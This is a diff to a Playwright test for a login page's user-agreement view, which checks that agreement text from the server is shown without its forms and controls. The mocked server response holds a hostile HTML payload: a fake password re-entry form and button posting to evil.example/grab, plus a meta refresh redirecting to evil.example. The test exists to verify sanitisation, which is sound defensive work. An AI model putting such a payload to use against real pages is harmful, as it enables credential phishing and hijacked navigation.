@@ -152,16 +152,18 @@ test('the agreement must be accepted before anything is sent, and can be read', 
 
 test('the agreement shows the server text without its forms and controls', async ({ page }) => {
   // The tenant's agreement, as a compromised server could send it.
-  await page.route('**/gateway/mobile-center/mobile/user/info/login-info**', async (route) => {
-    const answer = await (await route.fetch()).json()
-    answer.data.privacyAgreement =
-      '<h2>用户协议和隐私权政策</h2><p>请仔细阅读。</p>' +
-      '<form action="https://evil.example/grab"><p>账号验证</p>' +
-      '<input name="password" type="password" placeholder="请再次输入密码">' +
-      '<button>确认</button></form><button formaction="https://evil.example/grab">提交</button>' +
-      '<meta http-equiv="refresh" content="0;url=https://evil.example">'
-    await route.fulfill({ json: answer })
-  })
+  const agreement =
+    '<h2>用户协议和隐私权政策</h2><p>请仔细阅读。</p>' +
+    '<form action="https://evil.example/grab"><p>账号验证</p>' +
+    '<input name="password" type="password" placeholder="请再次输入密码">' +
+    '<button>确认</button></form><button formaction="https://evil.example/grab">提交</button>' +
+    '<meta http-equiv="refresh" content="0;url=https://evil.example">'
+  await page.route('**/gateway/mobile-center/mobile/user/info/login-info**', (route) =>
+    route.fulfill({
+      json: { code: 0, msg: 'ok', data: { privacyAgreement: agreement } },
+      headers: { 'access-control-allow-origin': route.request().headers().origin ?? '*' },
+    }),
+  )
   await page.goto('/#/pages/login/components/agreement')
   const body = page.getByTestId('agreement-body')
   await expect(body.getByRole('heading', { name: '用户协议和隐私权政策' })).toBeVisible()
